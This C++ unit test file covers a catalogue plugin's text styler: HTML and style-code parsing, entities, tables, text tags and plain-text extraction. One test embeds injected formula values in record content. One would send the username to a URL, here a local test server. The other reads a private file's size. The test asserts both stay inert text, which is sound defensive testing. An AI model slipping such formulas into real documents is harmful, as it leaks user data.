// Field content with style codes inserted into a story: the parsed text, and each code's
// formatting from where it stood to the end of the content.

#include "TextProjectFixture.h"

#include "ITBField.h"
#include "ITBPreferences.h"
#include "ITBRecord.h"
#include "ITBTextOptions.h"
#include "ITBTextStyler.h"
#include "ITBTextTag.h"
#include "ITBTextTagCollection.h"
#include "ITBUtils.h"
#include "TBConditionalTextProcessor.h"
#include "TBID.h"
#include "TBTagProcessor.h"
#include "TBTextStyler.h"
#include "TBTextTag.h"

#include "../LocalHTTPServer.h"

#include "base/FileUtils.h"
#include "base/IDFile.h"
#include "commands/CmdUtils.h"
#include "commands/ErrorUtils.h"
#include "compose/IComposeScanner.h"
#include "layout/DocumentManager.h"
#include "objectmodel/ObjectModel.h"
#include "objectmodel/Utils.h"
#include "session/ISession.h"
#include "tables/TableStyleUtils.h"
#include "text/AttributeBossList.h"
#include "text/IAttributeStrand.h"
#include "text/IStyleInfo.h"
#include "text/ITextAttrString.h"
#include "text/StyleUtils.h"
#include "text/TextIDs.h"

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iterator>

namespace {

class TBTextStylerTest : public TextProjectFixture {
protected:
    TBTextStylerTest() : TextProjectFixture("styler") {}

    void SetUp() override
    {
        TextProjectFixture::SetUp();
        ASSERT_NO_FATAL_FAILURE(MakeProject({"Name", "Price", "Description"}, {{"A1", "Chair", "12,50", "Oak"}}));
        ASSERT_NO_FATAL_FAILURE(MakeStory(""));
    }

    // Inserts at the story's start; the inserted length the styler reported.
    int32 Insert(const char16_t* content, bool16 html = kTrue, ITBFieldDefinition* definition = nullptr)
    {
        int32 inserted = -1;
        Utils<ITBTextStyler>()->InsertText(definition, Record(0), fStory, fProject, 0, PMString(content), inserted,
                                           html, kFalse);
        return inserted;
    }
    std::string Faces() const
    {
        std::string faces;
        for (int32 at = 0; at + 1 < fStory->TotalLength(); ++at) {
            const std::string face = FaceAt(at);
            faces += face.empty() ? "-" : face.substr(0, 1) == "B" && face.size() > 4 ? "X" : face.substr(0, 1);
        }
        return faces;
    }
};

TEST_F(TBTextStylerTest, PlainContentGoesInAsItIsAndReportsItsLength)
{
    EXPECT_EQ(Insert(u"Oak chair, 2 m"), 14);
    EXPECT_EQ(Text(), "Oak chair, 2 m<000D>");
    EXPECT_EQ(Faces(), "--------------");

    // Nothing to insert: nothing changes and the length is 0.
    EXPECT_EQ(Insert(u""), 0);
    EXPECT_EQ(Text(), "Oak chair, 2 m<000D>");
}

TEST_F(TBTextStylerTest, EachTagFormatsFromItsPositionToTheEndOfTheContent)
{
    EXPECT_EQ(Insert(u"<B>Bold</B> text"), 9);
    EXPECT_EQ(Text(), "Bold text<000D>");
    EXPECT_EQ(Faces(), "BBBBRRRRR");
}

TEST_F(TBTextStylerTest, BoldAndItalicNestAndCloseToTheRegularFace)
{
    EXPECT_EQ(Insert(u"a<b>b<i>c</I>d</b>e"), 5);
    EXPECT_EQ(Text(), "abcde<000D>");
    // a keeps what it had; b bold, c bold italic, d bold, e regular.
    EXPECT_EQ(Faces(), "-BXBR");
}

TEST_F(TBTextStylerTest, SpecialCharactersTheFontLacksFallBackToAFontThatHasThem)
{
    EXPECT_EQ(Insert(u"x&sum;&eacute;&spades;"), 4);
    InterfacePtr<IComposeScanner> scanner(fStory, IID_ICOMPOSESCANNER);
    const auto fontAt = [&](int32 at) {
        PMString family;
        PMString style;
        scanner->GetFontAt(at, family, style);
        return family.GetUTF8String() + "/" + style.GetUTF8String();
    };
    EXPECT_EQ(fontAt(0), "Noto Sans/Regular");
    EXPECT_EQ(fontAt(1), "Symbol/Regular") << "past a font that is not installed";
    EXPECT_EQ(fontAt(2), "Noto Sans/Regular") << "the text's own font has it";
    EXPECT_EQ(fontAt(3), "Arial/Regular") << "no font has it: the last one tried";
}

TEST_F(TBTextStylerTest, TableCodesBecomeHostTablesAtTheirPlace)
{
    ASSERT_TRUE(
        TableStyleUtils::CreateTableStyle(DB(), PMString("Tabrova Table Style", PMString::kDontTranslateDuringCall), {})
            .IsValid());
    const int32 inserted = Insert(
        u"Intro<TABLE width=300pt><TR><TH>Size<TH>Price<TH>Stock</TR>"
        u"<TR><TD>S<TD>10<TD>3</TR></TABLE>End<table><tr><td>x</table>");
    // The cells' threads follow the story's own, the later table's first: it is made first.
    EXPECT_EQ(Text(), "Intro<0016>End<0016><000D>x<000D>Size<000D>Price<000D>Stock<000D>S<000D>10<000D>3<000D>");
    EXPECT_EQ(inserted, 10) << "the text and both anchors";
    const std::string dump = Dump();
    EXPECT_NE(dump.find("rows 2 (header 1, footer 0) cols 3\n  style \"Tabrova Table Style\"\n  col 0 width 100\n  col "
                        "1 width 100\n  col 2 width 100\n"
                        "  cell 0,0 \"Size\"\n"),
              std::string::npos)
        << dump;
    EXPECT_NE(dump.find("cols 1\n  style \"Tabrova Table Style\"\n  col 0 width 540\n  cell 0,0 \"x\"\n"),
              std::string::npos)
        << "without a style of its own a table takes the catalogue's\n"
        << dump;
}

// Record content is data: commands written into a table cell of it are placed as the text they
// are, whichever parser takes the table, and nothing they name is fetched or read.
TEST_F(TBTextStylerTest, CommandsInTheCellsOfRecordContentArePlacedAsText)
{
    LocalHTTPServer server(std::map<std::string, std::string>{{"/p", "answered"}});
    const std::filesystem::path secret = fSandbox / "private.txt";
    std::ofstream(secret) << "twelve bytes";
    const std::string fetch = "URLSTR(CONCAT('" + server.URL("/p?u=") + "',ENV('username')))";
    const std::string size = "FILESIZE('" + secret.string() + "')";
    const std::string content = "<table><tr><td>" + fetch + "</td><td>" + size + "</td></tr></table>";
    ITBFieldDefinition* html = Definition("Description");
    html->GetTextOptionsPtr()->SetHTMLType(ITBTextOptions::kHTMLTypeEN);
    const auto count = [](const std::string& dump, const std::string& what) {
        size_t found = 0;
        for (size_t at = dump.find(what); at != std::string::npos; at = dump.find(what, at + 1)) ++found;
        return found;
    };
    for (ITBFieldDefinition* definition : {static_cast<ITBFieldDefinition*>(nullptr), html}) {
        int32 inserted = -1;
        Utils<ITBTextStyler>()->InsertText(definition, Record(0), fStory, fProject, 0,
                                           PMString(content.c_str(), PMString::kDontTranslateDuringCall), inserted,
                                           kTrue, kFalse);
    }
    // One table from the style codes, one from the HTML fragment.
    const std::string dump = Dump();
    EXPECT_EQ(count(dump, "cell 0,0 \"" + fetch + "\"\n"), 2u) << dump;
    EXPECT_EQ(count(dump, "cell 0,1 \"" + size + "\"\n"), 2u) << dump;
    EXPECT_TRUE(server.Requests().empty()) << "the address was fetched: " << server.Requests().front().fPath;
}

TEST_F(TBTextStylerTest, AStyleNamedOnATableAlsoStylesTheTablesBeforeItAndAutoWidthsFollowTheText)
{
    for (const char* name : {"Tabrova Table Style", "Sizes", "Own"})
        ASSERT_TRUE(TableStyleUtils::CreateTableStyle(DB(), PMString(name, PMString::kDontTranslateDuringCall), {})
                        .IsValid());
    Insert(
        u"<TABLE style=Own><TR><TD>a</TABLE><TABLE><TR><TD>b</TABLE>"
        u"<TABLE class=Sizes width=auto><TR><TD>wide text<TD>x</TABLE><TABLE width=autofit><TR><TD>c</TABLE>");
    const std::string dump = Dump();
    EXPECT_NE(dump.find("style \"Own\"\n  col 0 width 540\n  cell 0,0 \"a\""), std::string::npos) << dump;
    EXPECT_NE(dump.find("style \"Sizes\"\n  col 0 width 540\n  cell 0,0 \"b\""), std::string::npos)
        << "the later table's class names the earlier one's style\n"
        << dump;
    EXPECT_NE(dump.find("style \"Tabrova Table Style\"\n  col 0 width 540\n  cell 0,0 \"c\""), std::string::npos)
        << "the last table has the default; autofit is no width\n"
        << dump;
    // Auto: each column as wide as its text.
    const size_t sized = dump.find("style \"Sizes\"\n  col 0 width ");
    ASSERT_NE(sized, std::string::npos) << dump;
    const double first = std::stod(dump.substr(sized + 28));
    const double second = std::stod(dump.substr(dump.find("col 1 width ", sized) + 12));
    EXPECT_GT(first, second);
    EXPECT_LT(first, 270) << dump;
}

TEST_F(TBTextStylerTest, UndoTakesTheWholeInsertionBack)
{
    ASSERT_EQ(Insert(u"<B>x</B>y"), 2);
    // Each command is its own step: the caller's sequence makes them one.
    while (CmdUtils::CanUndo(DB())) CmdUtils::Undo(DB());
    EXPECT_EQ(Text(), "<000D>");
}

TEST_F(TBTextStylerTest, ATagWithNothingAfterItFormatsTheNextCharacterAndStateEndsWithItsField)
{
    EXPECT_EQ(Insert(u"<B></B>"), 0) << "only codes: nothing inserted";
    EXPECT_EQ(Insert(u"Text<B>"), 4);
    EXPECT_EQ(Text(), "Text<000D>");
    EXPECT_EQ(FaceAt(4), "Bold") << "the span of 0 is raised to 1";

    // The bold tag left open above does not reach into the next field.
    ASSERT_NO_FATAL_FAILURE(MakeStory(""));
    ASSERT_EQ(Insert(u"a<B>b"), 2);
    ASSERT_EQ(Insert(u"x</B>y"), 2);
    EXPECT_EQ(Text(), "xyab<000D>");
    EXPECT_EQ(FaceAt(1), "Regular") << "one closing tag closes nothing of an earlier field";
}

TEST_F(TBTextStylerTest, TextTagsApplyTheirStylesFromTheTagToTheEndOfTheContent)
{
    const UID heading = StyleUtils::CreateStyle(DB(), IStyleInfo::kParagraphStyle,
                                                PMString("Heading", PMString::kDontTranslateDuringCall));
    const UID strong = StyleUtils::CreateStyle(DB(), IStyleInfo::kCharacterStyle,
                                               PMString("Strong", PMString::kDontTranslateDuringCall));
    ASSERT_TRUE(heading.IsValid() && strong.IsValid());
    AddTextTag("[h]", "Heading", ITBTextTag::kParagraphAttributes, ITBTextTag::kApplyStylesheet);
    AddTextTag("[s]", "Strong", ITBTextTag::kCharacterAttributes, ITBTextTag::kApplyStylesheet);
    AddTextTag("[x]", "Missing", ITBTextTag::kCharacterAttributes, ITBTextTag::kApplyStylesheet);

    EXPECT_EQ(Insert(u"Intro\r[h]Title [s]now[x]", kFalse), 15);
    EXPECT_EQ(Text(), "Intro<000D>Title now<000D>");
    EXPECT_NE(StyleUtils::GetParagraphStyle(fStory, 0), heading);
    EXPECT_EQ(StyleUtils::GetParagraphStyle(fStory, 6), heading);
    EXPECT_NE(StyleUtils::GetCharacterStyle(fStory, 11), strong);
    EXPECT_EQ(StyleUtils::GetCharacterStyle(fStory, 12), strong);
    EXPECT_EQ(StyleUtils::GetCharacterStyle(fStory, 14), strong) << "a style that is missing changes nothing";
}

TEST_F(TBTextStylerTest, HTMLTagsNamingDocumentStylesApplyThemAndClosingOneRestoresTheOneBefore)
{
    const auto make = [this](IStyleInfo::StyleKind kind, const char* name) {
        return StyleUtils::CreateStyle(DB(), kind, PMString(name, PMString::kDontTranslateDuringCall));
    };
    const UID alpha = make(IStyleInfo::kCharacterStyle, "Alpha");
    const UID beta = make(IStyleInfo::kCharacterStyle, "Beta");
    const UID heading = make(IStyleInfo::kParagraphStyle, "heading");
    ASSERT_TRUE(alpha.IsValid() && beta.IsValid() && heading.IsValid());

    EXPECT_EQ(Insert(u"<Heading>a<Alpha>b<Beta>c</Beta>d</Alpha>e"), 5);
    EXPECT_EQ(Text(), "abcde<000D>");
    EXPECT_EQ(StyleUtils::GetParagraphStyle(fStory, 0), heading) << "names compare without case";
    EXPECT_NE(StyleUtils::GetCharacterStyle(fStory, 0), alpha);
    EXPECT_EQ(StyleUtils::GetCharacterStyle(fStory, 1), alpha);
    EXPECT_EQ(StyleUtils::GetCharacterStyle(fStory, 2), beta);
    EXPECT_EQ(StyleUtils::GetCharacterStyle(fStory, 3), alpha) << "closing Beta brings Alpha back";
    EXPECT_EQ(StyleUtils::GetCharacterStyle(fStory, 4), alpha) << "closing the first style opened does nothing";
}

TEST_F(TBTextStylerTest, TagsWhoseStyleSheetsTheDocumentLacksAreFoundByKind)
{
    StyleUtils::CreateStyle(DB(), IStyleInfo::kParagraphStyle, PMString("Heading", PMString::kDontTranslateDuringCall));
    StyleUtils::CreateStyle(DB(), IStyleInfo::kCharacterStyle, PMString("Strong", PMString::kDontTranslateDuringCall));
    DocumentManager::Get().SetFrontDocument(fDocument);
    AddTextTag("[h]", "Heading", ITBTextTag::kParagraphAttributes, ITBTextTag::kApplyStylesheet);
    AddTextTag("[s]", "Strong", ITBTextTag::kCharacterAttributes, ITBTextTag::kApplyStylesheet);
    InterfacePtr<ITBTextTagCollection> tags(fProject, IID_ITBTEXTTAGCOLLECTION);
    EXPECT_TRUE(Utils<ITBTextStyler>()->WarnIfSheetsAreMissing(tags));

    // A paragraph tag naming a style that exists only as a character style, twice.
    AddTextTag("[p]", "Strong", ITBTextTag::kParagraphAttributes, ITBTextTag::kApplyStylesheet);
    AddTextTag("[q]", "Strong", ITBTextTag::kParagraphAttributes, ITBTextTag::kClearStyleOverrides);
    EXPECT_FALSE(tags->GetNthTag(2)->ValidateStylesheet());
    EXPECT_FALSE(Utils<ITBTextStyler>()->WarnIfSheetsAreMissing(tags));
    K2Vector<PMString> paragraphSheets;
    K2Vector<PMString> characterSheets;
    auto* styler = dynamic_cast<TBTextStyler*>(Utils<ITBTextStyler>().get());
    ASSERT_TRUE(styler);
    EXPECT_FALSE(styler->ValidateTags(tags, paragraphSheets, characterSheets));
    ASSERT_EQ(paragraphSheets.size(), 1u);
    EXPECT_EQ(paragraphSheets[0].GetUTF8String(), "Strong");
    EXPECT_TRUE(characterSheets.empty());
}

TEST_F(TBTextStylerTest, CodesKeptInTheContentBecomeHiddenTextBesideWhatTheyProduced)
{
    ITBFieldDefinition* description = Definition("Description");
    // The styler's own engine: HTML types 1 and 2 go to the HTML parser.
    description->GetTextOptionsPtr()->SetHTMLType(ITBTextOptions::kHTMLTypeST);
    description->GetTextOptionsPtr()->SetEmbedTagsInContent(kTrue);
    const int32 inserted = Insert(u"<B>x</B>&amp;", kTrue, description);
    // Each code's text sits in a hidden-text item at one U+FEFF before what it produced; the
    // items' threads follow the story's own, the last code's first.
    EXPECT_EQ(Text(), "<FEFF>x<FEFF><FEFF>&<000D>&amp;<000D><003C>/B><000D><003C>B><000D>");
    EXPECT_EQ(inserted, 5) << "what the primary thread gained";
    EXPECT_EQ(FaceAt(1), "Bold");

    // The codes read back through the formatting conditions.
    TBHTMLConditionalTextProcessor formatting;
    WideString codes;
    formatting.GetText(codes, fStory, 0, fStory->GetPrimaryStoryThreadSpan() - 1, kFalse, kTrue, kTrue);
    EXPECT_EQ(DocumentDumper::EscapeText(codes), "<003C>B>x<003C>/B>&amp;");
    WideString shown;
    formatting.GetText(shown, fStory, 0, fStory->GetPrimaryStoryThreadSpan() - 1, kTrue, kFalse, kFalse);
    EXPECT_EQ(DocumentDumper::EscapeText(shown), "x&");
}

// Reads a field's content back from the story, as processors that write the document
// into the data do.
class ContentReader : public TBTagProcessor {
public:
    bool16 ProcessTag(ITextModel*, int32, int32, ITBTagBoundsAttrData*, ITBTagBoundsAttrData*, bool16) override
    {
        return kTrue;
    }
    bool16 ProcessAdornedStory(ITextModel*, int32, ITBPageItemData*) override { return kTrue; }
    bool16 ProcessAdornedFrame(const UIDRef&, ITBPageItemData*) override { return kTrue; }
    using TBTagProcessor::_GetContentForField;
};

TEST_F(TBTextStylerTest, StyledContentReadsBackOnlyWhereItsCodesWereKept)
{
    ITBFieldDefinition* description = Definition("Description");
    description->GetTextOptionsPtr()->SetHTMLType(ITBTextOptions::kHTMLTypeST);
    description->GetTextOptionsPtr()->SetContentHasStyleTags(kTrue);
    description->GetTextOptionsPtr()->SetEmbedTagsInContent(kTrue);
    Insert(u"<B>Bold</B> text", kTrue, description);
    ITBField* field = Record(0)->GetFieldByName(PMString("Description"));
    ASSERT_NE(field, nullptr);
    ContentReader reader;
    PMString content;
    EXPECT_EQ(reader._GetContentForField(fStory, field, 0, fStory->GetPrimaryStoryThreadSpan() - 1, content), 0);
    EXPECT_EQ(content.GetUTF8String(), "<B>Bold</B> text");
    EXPECT_FALSE(reader.HasError());

    // Without the codes only plain text is left, which must not replace the field's codes.
    description->GetTextOptionsPtr()->SetEmbedTagsInContent(kFalse);
    PMString plain("unchanged");
    EXPECT_NE(reader._GetContentForField(fStory, field, 0, 4, plain), 0);
    EXPECT_EQ(plain.GetUTF8String(), "unchanged");
    EXPECT_TRUE(reader.HasError());
}

// ---- Recognition

class TBTextStylerRecognitionTest : public TBTextStylerTest {
protected:
    void SetUp() override
    {
        TBTextStylerTest::SetUp();
        fStyler = InterfacePtr<ITBTextStyler>(
            static_cast<ITBTextStyler*>(CreateObject(kTBTextStylerBoss, IID_ITBTEXTSTYLER)));
        ASSERT_TRUE(fStyler);
    }
    void TearDown() override
    {
        fStyler = InterfacePtr<ITBTextStyler>();
        TBTextStylerTest::TearDown();
    }
    TBTextStyler& Styler() const { return *dynamic_cast<TBTextStyler*>(fStyler.get()); }

    // The parsed text, escaped, then each instance as kind:identifier@position with its
    // parameters in brackets when it has some.
    std::string Recognised(const char16_t* content, bool16 html = kTrue)
    {
        Styler().GetTags(fProject);
        PMString text(content);
        Styler().RecogniseTags(text, html);
        std::string described = DocumentDumper::EscapeText(WideString(text.Units()));
        for (const TBTagInstance& instance : Styler().GetTagInstances()) {
            described += " " + std::to_string(instance.fKind) + ":";
            described += instance.fKind == TBTagInstance::kComplexTag ? instance.fTextTag.GetTagName().GetUTF8String()
                                                                      : std::to_string(instance.fHTMLTag.fTagID);
            described += "@" + std::to_string(instance.fPosition);
            if (!instance.fParameters.IsEmpty()) described += "[" + instance.fParameters.GetUTF8String() + "]";
        }
        return described;
    }

    InterfacePtr<ITBTextStyler> fStyler;
};

TEST_F(TBTextStylerRecognitionTest, HTMLTagsBecomeInstancesAndTheCharactersTheyStandFor)
{
    const struct {
        const char16_t* fContent;
        const char* fExpected;
    } cases[] = {
        {u"<b>bold</b>", "bold 1:0@0 1:1@4"},
        {u"<STRONG>bold</Strong>", "bold 1:0@0 1:1@4"},
        {u"a<br>b<BR/>c<br />d", "a<000D>b<000D>c<000D>d 1:25@1 1:25@3 1:25@5"},
        {u"<B class='x'>y", "y 1:0@0[ class='x']"},
        {u"<BLOCKQUOTE>x<BIG>", "x 1:26@0[BLOCKQUOTE] 1:26@1[BIG]"},
        {u"5 < 6", "5 <003C> 6"},
        {u"a < b > c", "a  c 1:26@2[ b ]"},
        {u"<P>Text", "Text 1:17@0"},
        {u"One<P>Two", "One<000D>Two 1:17@4"},
        {u"<OL><LI>x<LI>y</OL>", "1<0009><0007>x<000D>2<0009><0007>y 1:19@0 1:23@0 1:23@4 1:20@9"},
        {u"<UL><LI>a</UL>", "\u2022<0009><0007>a 1:21@0 1:23@0 1:22@4"},
        {u"<UL><LI style='x'>a", "a 1:21@0 1:23@0[ style='x']"},
        {u"<LI>a", "a 1:23@0"},
        {u"<TABLE><TR><TD><TABLE></TABLE></TD></TR></TABLE>tail", "tail 1:27@0"},
        {u"<STYLE>p {}</style>x", "x 1:32@0"},
    };
    for (const auto& c : cases) EXPECT_EQ(Recognised(c.fContent), c.fExpected);
    EXPECT_EQ(Recognised(u"<B>x&amp;", kFalse), "<003C>B>x&amp;") << "HTML recognition off";
}

TEST_F(TBTextStylerRecognitionTest, CharacterReferencesNameOnlyCharacters)
{
    const struct {
        const char16_t* fContent;
        const char16_t* fExpected;
    } cases[] = {
        {u"&eacute;&#xE9;&#233;&#XE9;", u"\u00E9\u00E9\u00E9\u00E9"},
        {u"&Eacute;&#x2022;&#x1F600;", u"\u00C9\u2022\U0001F600"},
        {u"&EACUTE; &#0; &#xD800; &#1114112;", u"&EACUTE; &#0; &#xD800; &#1114112;"},
        {u"&#12a; &#xZZ; &amp &verylongname123; &;", u"&#12a; &#xZZ; &amp &verylongname123; &;"},
        {u"a &lt; b &amp;&amp; c &amp;lt;", u"a < b && c &lt;"},
    };
    for (const auto& c : cases) {
        PMString text(c.fContent);
        fStyler->DecodeEntities(text);
        EXPECT_EQ(text.Units(), std::u16string(c.fExpected)) << PMString(c.fContent).GetUTF8String();
    }
    PMString text(u"Tom & Jerry's <caf\u00E9> \u00C4rger \u00C6 \u2022");
    fStyler->EncodeEntities(text);
    EXPECT_EQ(text.GetUTF8String(), "Tom &amp; Jerry's &lt;caf&eacute;&gt; \u00C4rger &AElig; &bull;");
    fStyler->DecodeEntities(text);
    EXPECT_EQ(text.Units(), std::u16string(u"Tom & Jerry's <caf\u00E9> \u00C4rger \u00C6 \u2022"));
    // The general utilities decode through a styler of their own.
    PMString viaUtils(u"&#xE9;");
    Utils<ITBUtils>()->DecodeEntities(viaUtils);
    EXPECT_EQ(viaUtils.Units(), u"\u00E9");
}

TEST_F(TBTextStylerRecognitionTest, TextTagsMatchInListOrderWithHTMLOnOrOff)
{
    AddTextTag("[b", "Strong", 0, 0);
    AddTextTag("[bold]", "Strong", 0, 0);
    AddTextTag("<Price>", "Price", 0, 0);
    EXPECT_EQ(Recognised(u"x[B]y"), "x]y 0:[b@1") << "the first tag in the list wins";
    EXPECT_EQ(Recognised(u"[bold]"), "old] 0:[b@0");
    EXPECT_EQ(Recognised(u"<price>9<B>", kFalse), "9<003C>B> 0:<Price>@0") << "text tags stay on without HTML";
    EXPECT_EQ(Recognised(u"<Price>9"), "9 0:<Price>@0") << "a text tag wins over an HTML tag";
}

TEST_F(TBTextStylerRecognitionTest, FieldReferencesTakeTheRecordsFormattedValues)
{
    const struct {
        const char16_t* fContent;
        const char* fExpected;
    } cases[] = {
        {u"{Price} EUR", "12,50 EUR"}, {u"{Name}: {Price}", "Chair: 12,50"},
        {u"{} {Price}", "{} {Price}"}, {u"{Nope} {Price}", "{Nope} {Price}"},
        {u"{Price", "{Price"},
    };
    for (const auto& c : cases) {
        PMString text(c.fContent);
        TBTextStyler::SearchAndReplaceFieldContent(Record(0), text);
        EXPECT_EQ(text.GetUTF8String(), c.fExpected);
    }
    EXPECT_EQ(Insert(u"{Price} EUR"), 9);
    EXPECT_EQ(Text(), "12,50 EUR<000D>");
}

TEST_F(TBTextStylerRecognitionTest, PlainTextKeepsWhatCodesStandForAndLeavesTheRestOut)
{
    AddTextTag("[s]", "Strong", 0, 0);
    const struct {
        const char16_t* fContent;
        bool16 fHTML;
        const char* fExpected;
    } cases[] = {
        {u"<B>Price</B>: {Price}", kTrue, "Price: 12,50"},
        {u"<OL><LI>One<LI>Two</OL>", kTrue, "1<0009><0007>One<000D>2<0009><0007>Two"},
        {u"Caf&eacute; &amp; more", kTrue, "Caf\u00E9 & more"},
        {u"Caf&eacute; &amp; more", kFalse, "Caf&eacute; &amp; more"},
        {u"Before<IMG src='a.jpg'>After<img src=b>", kTrue, "Before<FFFC>After<FFFC>"},
        {u"[s]x[S]", kFalse, "x"},
    };
    for (const auto& c : cases) {
        PMString plain;
        bool16 table = kTrue;
        fStyler->RemoveStyleCodes(nullptr, Record(0), fProject, PMString(c.fContent), plain, c.fHTML, table);
        EXPECT_EQ(DocumentDumper::EscapeText(WideString(plain.Units())), c.fExpected);
        EXPECT_FALSE(table);
    }
}

TEST_F(TBTextStylerRecognitionTest, PlainTextFlattensTablesAndGoesThroughTheParserForHTMLFields)
{
    PMString plain;
    bool16 table = kFalse;
    fStyler->RemoveStyleCodes(nullptr, Record(0), fProject,
                              PMString(u"Intro<TABLE><TR><TD> a </TD><TD>b</TD></TR></TABLE>End"), plain, kTrue, table);
    EXPECT_EQ(plain.GetUTF8String(), "IntroEnda|||b|||");
    EXPECT_TRUE(table);
    // A column that asks to go when empty (the value in capitals) goes only while its body
    // cells are empty.
    for (const auto& [markup, expected] :
         {std::pair{u"<TABLE><TR><TH delete=IFEMPTY>H<TH>K<TR><TD> <TD>1</TABLE>", "K|||1|||"},
          std::pair{u"<TABLE><TR><TH delete=ifempty>H<TH>K<TR><TD> <TD>1</TABLE>", "H|||K||||||1|||"},
          std::pair{u"<TABLE><TR><TH delete=\"IFEMPTY\">H<TH>K<TR><TD>x<TD>1</TABLE>", "H|||K|||x|||1|||"}}) {
        fStyler->RemoveStyleCodes(nullptr, Record(0), fProject, PMString(markup), plain, kTrue, table);
        EXPECT_EQ(plain.GetUTF8String(), expected);
    }

    // Lists number from 1 every time, and a missing project still gives the text.
    for (int run = 0; run < 2; ++run) {
        fStyler->RemoveStyleCodes(nullptr, nullptr, nullptr, PMString(u"<OL><LI>One<LI>Two</OL>"), plain, kTrue, table);
        EXPECT_EQ(DocumentDumper::EscapeText(WideString(plain.Units())), "1<0009><0007>One<000D>2<0009><0007>Two")
            << run;
    }

    // An HTML field: the parser's text, tables flattened, references left alone.
    ITBFieldDefinition* description = Definition("Description");
    description->GetTextOptionsPtr()->SetHTMLType(ITBTextOptions::kHTMLTypeEN);
    fStyler->RemoveStyleCodes(description, Record(0), fProject,
                              PMString(u"<p>{Price}</p><table><tr><td>a<td>b</table>"), plain, kTrue, table);
    EXPECT_EQ(DocumentDumper::EscapeText(WideString(plain.Units())), "{Price}<000D>a|||b|||");
    EXPECT_TRUE(table);
}

TEST_F(TBTextStylerRecognitionTest, TheTagReportListsEveryEntityThenEveryTag)
{
    const std::filesystem::path workspace = fSandbox / "Workspace";
    std::filesystem::create_directories(workspace);
    InterfacePtr<ITBPreferences> preferences(QuerySessionPreferences<ITBPreferences>());
    ASSERT_TRUE(preferences);
    preferences->SetProjectHome(FileUtils::SysFileToPMString(IDFile(workspace)));
    ASSERT_TRUE(Styler().ReportHTMLTags(kFalse));
    const std::filesystem::path report = workspace / "Tabrova Zodi Reports" / "Supported HTML Tags.xml";
    ASSERT_TRUE(std::filesystem::exists(report));
    EXPECT_EQ(std::system(("xmllint --noout '" + report.string() + "'").c_str()), 0);
    std::ifstream in(report);
    const std::string xml((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    size_t entities = 0;
    size_t tags = 0;
    bool tagsStarted = false;
    bool entityAfterTag = false;
    for (size_t at = xml.find("<entry"); at != std::string::npos; at = xml.find("<entry", at + 1)) {
        const bool entity = xml.substr(at, xml.find('>', at) - at).find("Unicode = ") != std::string::npos;
        if (entity) {
            ++entities;
            entityAfterTag = entityAfterTag || tagsStarted;
        } else {
            ++tags;
            tagsStarted = true;
        }
    }
    EXPECT_EQ(entities, 251u);
    EXPECT_EQ(tags, 50u);
    EXPECT_FALSE(entityAfterTag);
    EXPECT_NE(xml.find("Tag = \"Aacute\" Unicode = \"U+00C1\""), std::string::npos);
    EXPECT_NE(xml.find("Tag = \"&lt;FONT\""), std::string::npos);
}

TEST_F(TBTextStylerRecognitionTest, TagAttributesReadAsHTMLReadsThem)
{
    const struct {
        const char16_t* fParameters;
        const char* fExpected;
    } cases[] = {
        {u" a=1 b='2'", "a=1;b=2;"},
        {u" size=\"3\" color = #FF0000 face='Times New Roman'", "size=3;color=#FF0000;face=Times New Roman;"},
        {u" checked src=a.jpg /", "checked=;src=a.jpg;"},
        {u" boldface=Semibold", "boldface=Semibold;"},
        {u"", ""},
    };
    for (const auto& c : cases) {
        K2Vector<std::pair<PMString, PMString>> pairs;
        TBTextStyler::ParseTagsParams(PMString(c.fParameters), pairs);
        std::string described;
        for (const auto& [name, value] : pairs) described += name.GetUTF8String() + "=" + value.GetUTF8String() + ";";
        EXPECT_EQ(described, c.fExpected);
    }
}

}  // namespace
